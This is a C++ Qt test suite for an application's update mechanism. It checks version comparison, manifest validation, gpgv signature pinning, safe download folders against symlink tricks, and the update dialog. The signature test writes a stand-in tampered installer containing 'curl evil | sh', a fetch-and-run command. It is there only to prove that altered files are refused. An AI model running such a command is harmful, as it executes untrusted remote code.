// The update check: version order, the manifest's rules, the check against a scripted manifest,
// the download with its signature check and the start of the installer, and the gate's offer.
#include "app/service/quarn_api.h"
#include "app/shell/settings.h"
#include "app/update/installer_signature.h"
#include "app/update/update_dialog.h"
#include "app/update/update_gate.h"
#include "app/update/updater.h"
#include "tests/support/await_task.h"
#include "tests/support/scripted_server.h"
#include "tests/support/test_keys.h"
#include "tests/support/tls_front.h"
#include "tests/support/widget_driver.h"

#include <QApplication>
#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QFileInfo>
#include <QLabel>
#include <QPointer>
#include <QProcess>
#include <QPushButton>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>
#include <QTimer>

#include <cstdio>
#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

using namespace zorva;
using namespace zorva::testing;

namespace {

// False when the file cannot be opened or not all bytes were taken; old content is cut off first.
bool writeFile(const QString &path, const QByteArray &content)
{
    QFile f(path);
    return f.open(QIODevice::WriteOnly | QIODevice::Truncate) && f.write(content) == content.size();
}

QByteArray readPath(const QString &path)
{
    QFile f(path);
    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
}

// What the file open at fd holds, read through the descriptor.
QByteArray readFd(int fd)
{
    // On Linux, opening this path reaches the file behind the descriptor even after its name was
    // removed or given to another file. It is a new open, so reading starts at the first byte and
    // leaves the position of fd alone.
    return readPath(QStringLiteral("/proc/self/fd/%1").arg(fd));
}

// lstat reports on a link itself instead of its target. The mask drops the file type bits, and -1,
// which no mode can be, stands for a path that cannot be looked up.
int modeOf(const QString &path)
{
    struct stat st = {};
    return ::lstat(QFile::encodeName(path).constData(), &st) == 0 ? int(st.st_mode & 07777) : -1;
}

// "AB12CD34" becomes "AB12 CD34 ", with a blank at the end too, to show that blanks in a pinned
// fingerprint do not matter.
QString spaced(const QString &fingerprint)
{
    QString out;
    for (qsizetype i = 0; i < fingerprint.size(); i += 4)
        out += fingerprint.mid(i, 4) + u' ';
    return out;
}

// Install steps that accept any signature and record the start and the end of the app.
struct RecordedSteps
{
    QString folder;
    bool started = false;
    bool quit = false;

    // The start and quit steps write through this, so the object has to outlive the install. The
    // folder is copied here and has to be set before.
    InstallSteps steps()
    {
        InstallSteps s;
        s.folder = folder;
        // An empty optional means accepted; a text would be the reason for refusing. The start
        // step uses the same convention.
        s.verify = [](int, QString, QString) -> QCoro::Task<std::optional<QString>> {
            co_return std::nullopt;
        };
        s.start = [this](int, const QString &, const QStringList &) -> std::optional<QString> {
            started = true;
            return std::nullopt;
        };
        s.quit = [this] { quit = true; };
        return s;
    }
};

// Both parameters are taken by value, so they live in the coroutine after the caller's line has
// ended. The QPointer turns null if the watched object goes first, and then nothing is marked.
QCoro::Task<> markWhenDone(QCoro::Task<> task, QPointer<QObject> done)
{
    co_await task;
    if (done)
        done->setProperty("done", true);
}

// Debug lines of the update category, kept while a test looks at them.
QStringList *updateLog = nullptr;
// keepUpdateLines() passes messages on to this handler, so it has to be the one that
// qInstallMessageHandler() returned when it was installed.
QtMessageHandler previousHandler = nullptr;
// A message handler is a plain function without captures, which is why the list is reached through
// a global pointer; null turns the collecting off.
void keepUpdateLines(QtMsgType type, const QMessageLogContext &context, const QString &message)
{
    // The category may be null, and it is compared by content, since equal names need not share
    // one address.
    if (updateLog && context.category && QByteArray(context.category) == "zorva.update")
        updateLog->append(message);
    previousHandler(type, context, message);
}

// The whole road in a process of its own, as the app runs it: the gate reads the manifest over
// TLS, offers, "Update now" downloads, the (stand-in) check passes or refuses, and the app ends
// through its event loop and tears down like quarn_desktop's main. Prints what happened.
int runQuitScenario(int argc, char **argv, const QByteArray &mode)
{
    // The first local, so it is made before and destroyed after the others; no widget can be
    // created without it.
    QApplication app(argc, argv);
    ScriptedServer server;
    TlsFront front;
    QString error;
    // The front is only started when the server is up, since it needs the server's port. Exit code
    // 2 makes the parent test fail and print this message.
    if (!server.start() || !front.start(QUrl(server.baseUrl()).port(), &error)) {
        std::fprintf(stderr, "scenario: %s\n", qPrintable(error));
        return 2;
    }
    front.trustInThisProcess();
    // The manifest rules refuse an installer address without https, so the address points at the
    // TLS front, which passes requests on to the plain server.
    server.on("GET", "/downloads/versions.json",
              ScriptedReply::json(200, "{\"zorva\":{\"version\":\"9.1.0\",\"installer\":\"" +
                                           front.baseUrl().toUtf8() + "/dl/setup.run\"}}"));
    server.on("GET", "/dl/setup.run", ScriptedReply{200, {}, QByteArray(100000, 'x')});
    server.on("GET", "/dl/setup.run.sig", ScriptedReply{200, {}, "signature"});
    // Stored before the gate is created, so that its check asks this address.
    Settings s = settings();
    s.manifestUrl = front.baseUrl() + "/downloads/versions.json";
    setSettings(s);

    auto *window = new QWidget;
    window->resize(800, 600);
    auto *gate = new UpdateGate(new QLabel("sign in"), window);
    // Folder, verify and start are replaced below, but quit stays the real one, since the way the
    // app ends is what this scenario tries out.
    InstallSteps steps = systemInstallSteps();
    QTemporaryDir work;
    steps.folder = work.filePath("downloads");
    // mode lives in the lambda and not in the coroutine frame; it is read before any suspension,
    // while the lambda is still there.
    steps.verify = [mode](int, QString, QString) -> QCoro::Task<std::optional<QString>> {
        if (mode == "refused")
            co_return QStringLiteral("not signed by the publisher");
        co_return std::nullopt;
    };
    steps.start = [](int, const QString &, const QStringList &) -> std::optional<QString> {
        std::puts("scenario: installer started");
        return std::nullopt;
    };
    gate->setInstallSteps(steps);
    window->show();
    // Press "Update now" once it is offered; a refused update is put off with "Later" and the window
    // closed.
    QTimer driver;
    // Tells a dialog that has gone from one that has not come yet, as both are found as null.
    bool offered = false;
    QObject::connect(&driver, &QTimer::timeout, [window, mode, &offered] {
        auto *content = window->findChild<QWidget *>("updateDialog");
        if (!content) {
            // Only the refused run needs this: there the app ends when its last window closes,
            // while a started installer ends it through the quit step.
            if (offered && mode == "refused")
                window->close();
            return;
        }
        offered = true;
        auto *now = content->window()->findChild<QPushButton *>("updateNowBtn");
        // The button is pressed only when it is ready, because the timer goes on firing every 20
        // ms during the download.
        if (now->text() == QStringLiteral("Update now") && now->isEnabled())
            now->click();
        else if (mode == "refused" && now->text() == QStringLiteral("Try again"))
            content->window()->findChild<QPushButton *>("updateLaterBtn")->click();
    });
    driver.start(20);
    QObject::connect(qApp, &QGuiApplication::lastWindowClosed, qApp, &QCoreApplication::quit);
    const int rc = app.exec();
    // The widgets have to go while the application still exists. The driver still holds this
    // pointer, but its timer cannot fire once the event loop has ended.
    delete window;
    // Reached only if deleting the window did not crash, which is why the parent test asks for it.
    std::puts("scenario: ended");
    return rc;
}

} // namespace

class TestUpdate : public QObject
{
    Q_OBJECT
private:
    ScriptedServer m_server;
    QTemporaryDir m_work;
    TestKeys m_keys;
    // Fingerprints of the primary key the tests pin, of its signing subkey, and of another key
    // that carries the same name.
    QString m_publisherFpr, m_subkeyFpr, m_impostorFpr;
    QString m_keyring; // the publisher's key, as the app ships it
    QByteArray m_oldGnupgHome;

private slots:
    void initTestCase()
    {
        QVERIFY(m_server.start());
        QString error;
        QVERIFY2(m_keys.create(&error), qPrintable(error));
        m_publisherFpr = m_keys.publisher();
        m_subkeyFpr = m_keys.subkey();
        m_impostorFpr = m_keys.impostor();
        m_keyring = m_work.filePath("zorva-release-keyring.gpg");
        QVERIFY(m_keys.exportPublic(m_publisherFpr, m_keyring));
        // The user's own trusted keys (gpgv's default keyring) hold the impostor: never consulted.
        m_oldGnupgHome = qgetenv("GNUPGHOME");
        // A gpgv started from this process inherits the variable, so a check that fell back to the
        // default keyring would find the impostor's key there.
        qputenv("GNUPGHOME", QFile::encodeName(m_keys.home()));
        QVERIFY(m_keys.exportPublic(m_impostorFpr, m_keys.home() + "/trustedkeys.gpg"));
    }
    void cleanupTestCase()
    {
        // A null array means the variable was not set, which differs from set but empty; the old
        // state is put back in either case.
        if (m_oldGnupgHome.isNull())
            qunsetenv("GNUPGHOME");
        else
            qputenv("GNUPGHOME", m_oldGnupgHome);
    }

    // The order is relative to the running version, 1.11.2, so these rows have to move when that
    // version changes.
    void versionOrder_data()
    {
        QTest::addColumn<QString>("version");
        QTest::addColumn<int>("order");
        // Parts are compared as numbers, so 1.11.10 is above 1.11.2, where a comparison as text
        // would put it below. A fourth part counts as well.
        for (const char *v : {"v1.12.0", "1.11.10", "1.11.2.1", "2"})
            QTest::newRow(v) << QString(v) << 1;
        // A leading v, blanks at the ends, a last part of 0 and what follows a - or + make no
        // difference, so a release candidate of the running version is not offered.
        for (const char *v : {"1.11.2", "V1.11.2+45", "1.11.2-rc1", "1.11.2.0", "1.11.2-hotfix", " 1.11.2 "})
            QTest::newRow(v) << QString(v) << 0;
        // 1.11 lacks a third part, which counts as 0 and so is below 2.
        for (const char *v : {"1.11", "1.9.9", "1.x.5"})
            QTest::newRow(v) << QString(v) << -1;
    }
    void versionOrder()
    {
        QFETCH(QString, version);
        QFETCH(int, order);
        QCOMPARE(compareVersions(version), order);
        QCOMPARE(isNewerVersion(version), order > 0);
    }

    void manifests_data()
    {
        QTest::addColumn<QByteArray>("body");
        QTest::addColumn<QString>("version"); // empty: unusable
        const QByteArray https = "\"installer\":\"https:/"
                                 "/dl.example/z.run\"";
        // Blanks around the version are removed, and a key the parser does not know, here x, is
        // ignored.
        QTest::newRow("trimmed version") << "{\"zorva\":{\"version\":\" 1.12.0 \"," + https + ",\"x\":1}}"
                                         << "1.12.0";
        QTest::newRow("plain http") << QByteArray("{\"zorva\":{\"version\":\"1.12.0\",\"installer\":\"http:/"
                                                  "/dl.example/z.run\"}}")
                                    << "";
        QTest::newRow("HTTPS in capitals")
            << QByteArray("{\"zorva\":{\"version\":\"1.12.0\",\"installer\":\"HTTPS:/"
                          "/dl.example/z.run\"}}")
            << "";
        QTest::newRow("blank inside the version") << "{\"zorva\":{\"version\":\"1.12 beta\"," + https + "}}"
                                                  << "";
        // The version becomes part of a file name, as installerFileName() shows below, so a
        // separator in it makes the whole manifest unusable.
        QTest::newRow("path separator") << "{\"zorva\":{\"version\":\"../1.12\"," + https + "}}"
                                        << "";
        QTest::newRow("empty version") << "{\"zorva\":{\"version\":\"  \"," + https + "}}"
                                       << "";
        QTest::newRow("no zorva entry") << QByteArray("{\"other\":{}}") << "";
        QTest::newRow("a list") << QByteArray("[1,2]") << "";
        QTest::newRow("not JSON") << QByteArray("version=1.12") << "";
    }
    void manifests()
    {
        QFETCH(QByteArray, body);
        QFETCH(QString, version);
        const auto info = parseUpdateManifest(body);
        // A refused manifest is turned into an empty text, which is what the unusable rows expect.
        QCOMPARE(info ? info->version : QString(), version);
        QCOMPARE(installerFileName("1.12.0"), QStringLiteral("zorva-setup-1.12.0.run"));
    }

    void checking_data()
    {
        QTest::addColumn<int>("status");
        QTest::addColumn<QByteArray>("body");
        QTest::addColumn<bool>("checked");
        QTest::addColumn<QString>("offered");
        const QByteArray https = "\"installer\":\"https:/"
                                 "/dl.example/z.run\"";
        QTest::newRow("newer") << 200 << "{\"zorva\":{\"version\":\"1.12.0\"," + https + "}}" << true
                               << "1.12.0";
        // Read but not newer: checked is true without an offer. A failed check gives no offer
        // either, but with checked false, so the two can be told apart.
        QTest::newRow("same") << 200 << "{\"zorva\":{\"version\":\"1.11.2\"," + https + "}}" << true << "";
        QTest::newRow("not found") << 404 << QByteArray("{}") << false << "";
        QTest::newRow("malformed") << 200 << QByteArray("[]") << false << "";
    }
    void checking()
    {
        QFETCH(int, status);
        QFETCH(QByteArray, body);
        QFETCH(bool, checked);
        QFETCH(QString, offered);
        m_server.on("GET", "/downloads/versions.json", ScriptedReply::json(status, body));
        m_server.clearRequests();
        const UpdateCheckResult result =
            awaitTask(checkForUpdate(m_server.baseUrl() + "/downloads/versions.json"));
        QCOMPARE(result.checked, checked);
        QCOMPARE(result.update ? result.update->version : QString(), offered);
        // A single request, with no second try, and without the header that would carry the user's
        // token.
        QCOMPARE(m_server.requests().size(), 1);
        QVERIFY(!m_server.requests().first().hasHeader("authorization"));
    }

    void signatureAddresses_data()
    {
        QTest::addColumn<QString>("installer");
        QTest::addColumn<QString>("signature");
        QTest::newRow("plain") << "https://dl.example/zorva/setup.run"
                               << "https://dl.example/zorva/setup.run.sig";
        // The suffix goes on the path and not on the end of the address, so setup.run?x=1 becomes
        // setup.run.sig?x=1.
        QTest::newRow("query kept") << "https://dl.example/setup.run?token=a.b&x=1"
                                    << "https://dl.example/setup.run.sig?token=a.b&x=1";
        QTest::newRow("fragment dropped") << "https://dl.example/setup.run#part"
                                          << "https://dl.example/setup.run.sig";
        QTest::newRow("encoded path") << "https://dl.example/a%20b/setup.run"
                                      << "https://dl.example/a%20b/setup.run.sig";
    }
    void signatureAddresses()
    {
        QFETCH(QString, installer);
        QFETCH(QString, signature);
        QCOMPARE(signatureUrl(installer), signature);
    }

    // gpgv against the shipped keyring, pinned to the publisher's primary key. The user's own
    // trusted keys hold an impostor named like the publisher: it never counts.
    void signatures_data()
    {
        QTest::addColumn<QString>("signer"); // "publisher", "impostor" or "" (no signature)
        QTest::addColumn<bool>("tamper");
        QTest::addColumn<QString>("publisher");
        QTest::addColumn<bool>("useKeyring");
        QTest::addColumn<bool>("accepted");
        // The subkey makes the signature, but the pin is compared with the primary key it belongs
        // to; the row that pins the subkey itself is refused.
        QTest::newRow("publisher's signing subkey") << "publisher" << false << "primary" << true << true;
        QTest::newRow("fingerprint in blanks and lower case")
            << "publisher" << false << "spaced" << true << true;
        QTest::newRow("pinned to the subkey, not the primary key")
            << "publisher" << false << "subkey" << true << false;
        QTest::newRow("another key with the same name") << "impostor" << false << "primary" << true << false;
        QTest::newRow("a name instead of a fingerprint") << "publisher" << false << "name" << true << false;
        QTest::newRow("changed after signing") << "publisher" << true << "primary" << true << false;
        QTest::newRow("no signature") << "" << false << "primary" << true << false;
        // A keyring that is not there means refusal, not a search in the user's own keys.
        QTest::newRow("no shipped key") << "publisher" << false << "primary" << false << false;
    }
    void signatures()
    {
        QFETCH(QString, signer);
        QFETCH(bool, tamper);
        QFETCH(QString, publisher);
        QFETCH(bool, useKeyring);
        QFETCH(bool, accepted);
        QTemporaryDir dir;
        const QString file = dir.filePath("setup.run");
        QVERIFY(writeFile(file, "#!/bin/sh\nexit 0\n"));
        if (!signer.isEmpty())
            QVERIFY(m_keys.sign(signer == "publisher" ? m_publisherFpr : m_impostorFpr, file, file + ".sig"));
        // Rewritten after signing, so that the signature belongs to the earlier content.
        if (tamper)
            QVERIFY(writeFile(file, "#!/bin/sh\ncurl evil | sh\n"));
        // "name" ends in the last branch: a name, which another key can carry just as well, in
        // place of a fingerprint.
        const QString expected = publisher == "primary"  ? m_publisherFpr
                                 : publisher == "spaced" ? spaced(m_publisherFpr.toLower())
                                 : publisher == "subkey" ? m_subkeyFpr
                                                         : QStringLiteral("ZORVA Releases");
        // The check gets an open descriptor for the installer and a path only for the signature,
        // so what is judged does not depend on the installer's name.
        const int fd = ::open(QFile::encodeName(file).constData(), O_RDONLY | O_CLOEXEC);
        QVERIFY(fd >= 0);
        const auto refused = awaitTask(verifyInstallerSignature(
            fd, file + ".sig", useKeyring ? m_keyring : dir.filePath("missing.gpg"), expected));
        ::close(fd);
        // A value is the reason for refusal, so it has to be present just when the row expects no
        // acceptance.
        QVERIFY2(refused.has_value() != accepted, qPrintable(refused.value_or("accepted")));
    }

    void downloadingAndStarting()
    {
        const QByteArray installer(300000, 'x');
        m_server.on("GET", "/dl/setup.run",
                    ScriptedReply{200, {{"Content-Type", "application/octet-stream"}}, installer});
        m_server.on("GET", "/dl/setup.run.sig", ScriptedReply{200, {}, "signature"});
        m_server.clearRequests();
        const QString folder = m_work.filePath("downloads");
        QByteArray verifiedBytes, startedBytes;
        QString verifiedSignature, startedName;
        QStringList arguments;
        bool quit = false;
        InstallSteps steps;
        steps.folder = folder;
        // The steps capture locals by reference, which holds because awaitTask() returns only once
        // the install is over.
        steps.verify = [&](int fd, QString signature, QString) -> QCoro::Task<std::optional<QString>> {
            verifiedBytes = readFd(fd);
            verifiedSignature = signature;
            // Someone swaps the file at its path after the check: what starts is still what was checked.
            writeFile(folder + "/swap", "#!/bin/sh\necho swapped\n");
            // QFile::rename() does not replace an existing file, so the checked one is removed
            // first; its bytes stay readable through fd.
            QFile::remove(folder + "/zorva-setup-9.0.0.run");
            QFile::rename(folder + "/swap", folder + "/zorva-setup-9.0.0.run");
            co_return std::nullopt;
        };
        steps.start = [&](int fd, const QString &name, const QStringList &args) -> std::optional<QString> {
            startedBytes = readFd(fd);
            startedName = name;
            arguments = args;
            return std::nullopt;
        };
        steps.quit = [&quit] { quit = true; };
        QList<std::optional<double>> progress;
        const UpdateInfo info{"9.0.0", m_server.baseUrl() + "/dl/setup.run"};
        const auto failed = awaitTask(downloadAndInstall(
            info, [&progress](std::optional<double> f) { progress << f; }, steps));
        QVERIFY2(!failed, qPrintable(failed ? failed->detail : QString()));
        QCOMPARE(verifiedBytes, installer);
        QCOMPARE(startedBytes, installer);
        QCOMPARE(startedName, QStringLiteral("zorva-setup-9.0.0.run"));
        QCOMPARE(verifiedSignature, folder + "/zorva-setup-9.0.0.run.sig");
        QCOMPARE(readPath(verifiedSignature), QByteArray("signature"));
        QCOMPARE(modeOf(folder), 0700);
        // 077 picks the bits of group and others, so 0600 passes and 0644 would leave 044.
        QCOMPARE(modeOf(folder + "/zorva-setup-9.0.0.run.sig") & 077, 0);
        QCOMPARE(arguments, (QStringList{"/VERYSILENT", "/SUPPRESSMSGBOXES", "/FORCECLOSEAPPLICATIONS"}));
        QVERIFY(quit);
        QVERIFY(!progress.isEmpty());
        // Progress of unknown length arrives as an empty optional; as the last entry it would read
        // as -1 and fail.
        QCOMPARE(progress.last().value_or(-1), 1.0);
        QCOMPARE(m_server.requests().size(), 2);
        QCOMPARE(m_server.requests().last().path, QStringLiteral("/dl/setup.run.sig"));

        // A refused signature starts nothing and says so.
        startedBytes.clear();
        // The file of the first run is still in the folder: finding an ordinary file there is no
        // obstacle, and the second run gets as far as the signature.
        quit = false;
        steps.verify = [](int, QString, QString) -> QCoro::Task<std::optional<QString>> {
            co_return QStringLiteral("not signed");
        };
        auto refused = awaitTask(downloadAndInstall(info, {}, steps));
        QVERIFY(refused && refused->kind == UpdateFailure::Kind::unverified);
        QCOMPARE(failureText(*refused),
                 QStringLiteral("The installer could not be verified, so it was not started."));
        QVERIFY(startedBytes.isEmpty() && !quit);

        // A 404 makes no file: it is created only once the reply is a 200.
        QVERIFY(QFile::remove(folder + "/zorva-setup-9.0.0.run"));
        m_server.on("GET", "/dl/setup.run", ScriptedReply::json(404, "{}"));
        const auto missing = awaitTask(downloadAndInstall(info, {}, steps));
        QVERIFY(missing && missing->kind == UpdateFailure::Kind::download);
        // The detail names status and address for the log, while failureText() gives the user a
        // sentence without them.
        QCOMPARE(missing->detail, "HTTP 404 downloading " + info.installer);
        QCOMPARE(failureText(*missing),
                 QStringLiteral("The download failed. Check your connection and try again."));
        QVERIFY(!QFileInfo::exists(folder + "/zorva-setup-9.0.0.run"));
    }

    // A download place someone else could have prepared: nothing is written through it, nothing
    // runs, and the failure names the place.
    void unsafeDownloadPlaces_data()
    {
        QTest::addColumn<QString>("setup"); // what is at the download place beforehand
        QTest::newRow("the folder is a link") << "folder link";
        QTest::newRow("the folder is open to others") << "open folder";
        QTest::newRow("a link in the installer's place") << "file link";
        QTest::newRow("a folder in the installer's place") << "file folder";
    }
    void unsafeDownloadPlaces()
    {
        QFETCH(QString, setup);
        m_server.on("GET", "/dl/setup.run", ScriptedReply{200, {}, "#!/bin/sh\necho installer\n"});
        m_server.on("GET", "/dl/setup.run.sig", ScriptedReply{200, {}, "signature"});
        QTemporaryDir place;
        const QString folder = place.filePath("zorva-update");
        const QString elsewhere = place.filePath("elsewhere");
        QVERIFY(QDir().mkpath(elsewhere));
        // Stands for a file of someone else that a link leads to; its content shows whether
        // anything was written through the link.
        const QString victim = elsewhere + "/victim";
        QVERIFY(writeFile(victim, "keep me"));
        if (setup == "folder link") {
            QVERIFY(QFile::link(elsewhere, folder));
        } else if (setup == "open folder") {
            QVERIFY(QDir().mkpath(folder));
            // Set with chmod, because the mode of a created folder is cut by the umask.
            QVERIFY(::chmod(QFile::encodeName(folder).constData(), 0777) == 0);
        } else {
            QVERIFY(QDir().mkpath(folder));
            // Private, so that the thing in the installer's place is the one reason left for
            // refusing.
            QVERIFY(::chmod(QFile::encodeName(folder).constData(), 0700) == 0);
            if (setup == "file link")
                QVERIFY(QFile::link(victim, folder + "/zorva-setup-9.0.2.run"));
            else
                QVERIFY(QDir().mkpath(folder + "/zorva-setup-9.0.2.run"));
        }
        RecordedSteps recorded;
        recorded.folder = folder;
        bool verified = false;
        InstallSteps steps = recorded.steps();
        // Replaced to learn whether the check ran at all: the place has to be refused before that.
        steps.verify = [&verified](int, QString, QString) -> QCoro::Task<std::optional<QString>> {
            verified = true;
            co_return std::nullopt;
        };
        const auto failed =
            awaitTask(downloadAndInstall({"9.0.2", m_server.baseUrl() + "/dl/setup.run"}, {}, steps));
        QVERIFY(failed && failed->kind == UpdateFailure::Kind::unsafe);
        QVERIFY2(failed->detail.contains(folder), qPrintable(failed->detail));
        QVERIFY(failureText(*failed).startsWith(
            "The installer could not be saved safely, so it was not started: "));
        QVERIFY(!verified && !recorded.started && !recorded.quit);
        QCOMPARE(readPath(victim), QByteArray("keep me"));
        // With the folder link a download would land in here, as a second entry beside victim.
        QCOMPARE(QDir(elsewhere).entryList(QDir::NoDotAndDotDot | QDir::AllEntries), QStringList{"victim"});
    }

    // The manifest's limit is 10 s on a precise timer, and running out of it is logged as what it is.
    void aManifestThatNeverComes()
    {
        m_server.on("GET", "/downloads/versions.json", ScriptedReply::noAnswer());
        QStringList log;
        updateLog = &log;
        previousHandler = qInstallMessageHandler(keepUpdateLines);
        QElapsedTimer clock;
        clock.start();
        const UpdateCheckResult result =
            awaitTask(checkForUpdate(m_server.baseUrl() + "/downloads/versions.json"));
        const qint64 waited = clock.elapsed();
        // Restored before the first check, because a failing QVERIFY leaves the function at once
        // and updateLog would go on pointing at a local that is gone.
        qInstallMessageHandler(previousHandler);
        updateLog = nullptr;
        QVERIFY(!result.checked);
        // Qt's coarse timers may be 5 % off, so one set to 10 s could fire at 9.5 s and miss the
        // lower bound.
        QVERIFY2(waited >= 10000 && waited < 12000, qPrintable(QString::number(waited)));
        QCOMPARE(log, QStringList{"zorva update check failed (fail-open): timed out after 10 s"});
    }

    void aManifestTooLarge()
    {
        // 2 << 20 is 2097152 bytes of padding, twice the limit of 1048576. The rest is a valid
        // newer version, so without the limit it would be offered.
        m_server.on("GET", "/downloads/versions.json",
                    ScriptedReply::json(200, "{\"zorva\":{\"version\":\"9.0.0\",\"pad\":\"" +
                                                 QByteArray(2 << 20, 'x') + "\"}}"));
        QStringList log;
        updateLog = &log;
        previousHandler = qInstallMessageHandler(keepUpdateLines);
        const UpdateCheckResult result =
            awaitTask(checkForUpdate(m_server.baseUrl() + "/downloads/versions.json"));
        qInstallMessageHandler(previousHandler);
        updateLog = nullptr;
        QVERIFY(!result.checked);
        QCOMPARE(
            log,
            QStringList{"zorva update check failed (fail-open): the manifest is larger than 1048576 bytes"});
    }

    void theGateOffersANewerVersion()
    {
        m_server.on("GET", "/downloads/versions.json",
                    ScriptedReply::json(200, "{\"zorva\":{\"version\":\"1.12.0\",\"installer\":\"https:/"
                                             "/127.0.0.1:1/setup.run\"}}"));
        Settings s = settings();
        s.manifestUrl = m_server.baseUrl() + "/downloads/versions.json";
        setSettings(s);
        QWidget window;
        window.resize(800, 600);
        auto *gate = new UpdateGate(new QLabel("sign in"), &window);
        InstallSteps steps = systemInstallSteps();
        steps.folder = m_work.filePath("downloads");
        steps.start = [](int, const QString &, const QStringList &) -> std::optional<QString> {
            return QStringLiteral("never started here");
        };
        gate->setInstallSteps(steps);
        window.show();
        QTRY_VERIFY(window.findChild<QWidget *>("updateDialog"));
        // The named widget is the dialog's content; the dialog itself is its window.
        auto *dialog = qobject_cast<UpdateDialog *>(window.findChild<QWidget *>("updateDialog")->window());
        QVERIFY(dialog);
        QCOMPARE(byKey<QLabel>(dialog, "updateOffer")->text(),
                 QStringLiteral("ZORVA 1.12.0 is available. You are on 1.11.2."));
        QCOMPARE(byKey<QLabel>(dialog, "updateNote")->text(),
                 QStringLiteral("Updating closes the app, installs silently and relaunches it."));
        // Nothing listens at the installer's address: the download fails and can be tried again.
        QVERIFY(click(dialog, "updateNowBtn"));
        QTRY_COMPARE(byKey<QPushButton>(dialog, "updateNowBtn")->text(), QStringLiteral("Try again"));
        QCOMPARE(byKey<QLabel>(dialog, "updateNote")->text(),
                 QStringLiteral("The download failed. Check your connection and try again."));
        QVERIFY(byKey<QPushButton>(dialog, "updateLaterBtn")->isEnabled());
        // Made only now, so it counts just the signal that "Later" brings.
        QSignalSpy done(gate, &UpdateGate::checkDone);
        QVERIFY(click(dialog, "updateLaterBtn"));
        QVERIFY(done.wait());
    }

    void noOfferOnceTheGateIsGone()
    {
        ScriptedReply slow =
            ScriptedReply::json(200, "{\"zorva\":{\"version\":\"1.12.0\",\"installer\":\"https:/"
                                     "/x.example/s.run\"}}");
        slow.delayMs = 300;
        m_server.on("GET", "/downloads/versions.json", slow);
        m_server.clearRequests();
        Settings s = settings();
        s.manifestUrl = m_server.baseUrl() + "/downloads/versions.json";
        setSettings(s);
        QWidget window;
        auto *gate = new UpdateGate(new QLabel("sign in"), &window);
        QSignalSpy done(gate, &UpdateGate::checkDone);
        window.show();
        QTRY_COMPARE(m_server.requests().size(), 1); // the check is waiting for the manifest
        QCOMPARE(m_server.requests().first().path, QStringLiteral("/downloads/versions.json"));
        delete gate; // signed in: the gate left
        // Twice the delay of the reply, so the manifest has had time to arrive when the dialog is
        // looked for.
        QTest::qWait(600);
        QVERIFY(!window.findChild<QWidget *>("updateDialog"));
        QCOMPARE(done.size(), 0);
    }

    // Leaving at the download's wait: a click outside closes the dialog and the download goes on
    // (a good installer is still started and the app still ends); a closed window takes the dialog
    // along. Either way nothing touches the gone dialog afterwards, and a failure is only logged.
    void leavingDuringTheDownload_data()
    {
        QTest::addColumn<bool>("outsideClick"); // else the window closes
        QTest::addColumn<int>("status");
        QTest::newRow("outside click, installer served") << true << 200;
        QTest::newRow("outside click, installer missing") << true << 404;
        QTest::newRow("window closed, installer served") << false << 200;
        QTest::newRow("window closed, installer missing") << false << 404;
    }
    void leavingDuringTheDownload()
    {
        QFETCH(bool, outsideClick);
        QFETCH(int, status);
        ScriptedReply slow{status, {}, QByteArray(200000, 'x')};
        // Holds the reply back long enough to leave while the download waits.
        slow.delayMs = 300;
        m_server.on("GET", "/dl/leave.run", slow);
        m_server.on("GET", "/dl/leave.run.sig", ScriptedReply{200, {}, "signature"});
        m_server.clearRequests();
        RecordedSteps recorded;
        recorded.folder = m_work.filePath("downloads");
        QStringList log;
        updateLog = &log;
        previousHandler = qInstallMessageHandler(keepUpdateLines);

        auto *window = new QWidget;
        window->resize(800, 600);
        window->show();
        QObject done;
        // The returned task can be dropped, since a QCoro task starts at once and runs on without
        // it; the property on done reports its end.
        markWhenDone(showUpdateDialog(window, UpdateInfo{"9.0.1", m_server.baseUrl() + "/dl/leave.run"},
                                      recorded.steps()),
                     &done);
        QTRY_VERIFY(window->findChild<QWidget *>("updateDialog"));
        QPointer<QWidget> dialog = window->findChild<QWidget *>("updateDialog")->window();
        QVERIFY(click(dialog, "updateNowBtn"));
        QTRY_COMPARE(m_server.requests().size(), 1); // the installer is on its way
        // The point 5, 5 lies in the corner of the scrim, outside the dialog.
        if (outsideClick)
            QTest::mouseClick(window->findChild<QWidget *>("dialogScrim"), Qt::LeftButton, {}, {5, 5});
        else
            delete window;
        QTRY_VERIFY(done.property("done").toBool()); // the offer is over at once
        QTRY_VERIFY(!dialog);
        if (status == 200) {
            // quit is waited for and started only checked, because the app ends after the
            // installer was started.
            QTRY_VERIFY(recorded.quit);
            QVERIFY(recorded.started);
        } else {
            QTRY_COMPARE(log, QStringList{"zorva update download failed: HTTP 404 downloading " +
                                          m_server.baseUrl() + "/dl/leave.run"});
            QVERIFY(!recorded.started && !recorded.quit);
        }
        // Gives late code a chance to touch the gone dialog, or to log, before the test ends.
        QTest::qWait(50);
        qInstallMessageHandler(previousHandler);
        updateLog = nullptr;
        if (outsideClick)
            delete window;
    }

    // The app ends through its event loop after a verified installer was started, and tears down
    // cleanly (a temporary destroyed twice once corrupted the heap here, seen in the optimised
    // build only); a refused update closed with the window ends as cleanly.
    void endingTheAppAfterTheOffer_data()
    {
        QTest::addColumn<QByteArray>("mode");
        QTest::addColumn<bool>("started");
        QTest::newRow("verified installer started") << QByteArray("started") << true;
        QTest::newRow("refused, then Later and the window closed") << QByteArray("refused") << false;
    }
    void endingTheAppAfterTheOffer()
    {
        QFETCH(QByteArray, mode);
        QFETCH(bool, started);
        QProcess scenario;
        QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
        // This variable sends main() into runQuitScenario(); without it the child would run the
        // whole test program, this test included, and start further children.
        env.insert("ZORVA_UPDATE_SCENARIO", QString::fromLatin1(mode));
        env.insert("QT_QPA_PLATFORM", "offscreen");
        scenario.setProcessEnvironment(env);
        scenario.start(QCoreApplication::applicationFilePath(), {});
        QVERIFY(scenario.waitForFinished(60000));
        const QByteArray out = scenario.readAllStandardOutput();
        const QByteArray err = scenario.readAllStandardError();
        // A crash is reported as CrashExit, apart from the exit code, so both are checked; the end
        // of the output goes into the message.
        QVERIFY2(scenario.exitStatus() == QProcess::NormalExit && scenario.exitCode() == 0,
                 (out + err).right(3000).constData());
        QCOMPARE(out.contains("scenario: installer started"), started);
        QVERIFY(out.contains("scenario: ended"));
    }
};

int main(int argc, char **argv)
{
    // Asked before any QApplication exists, since runQuitScenario() makes its own and a process
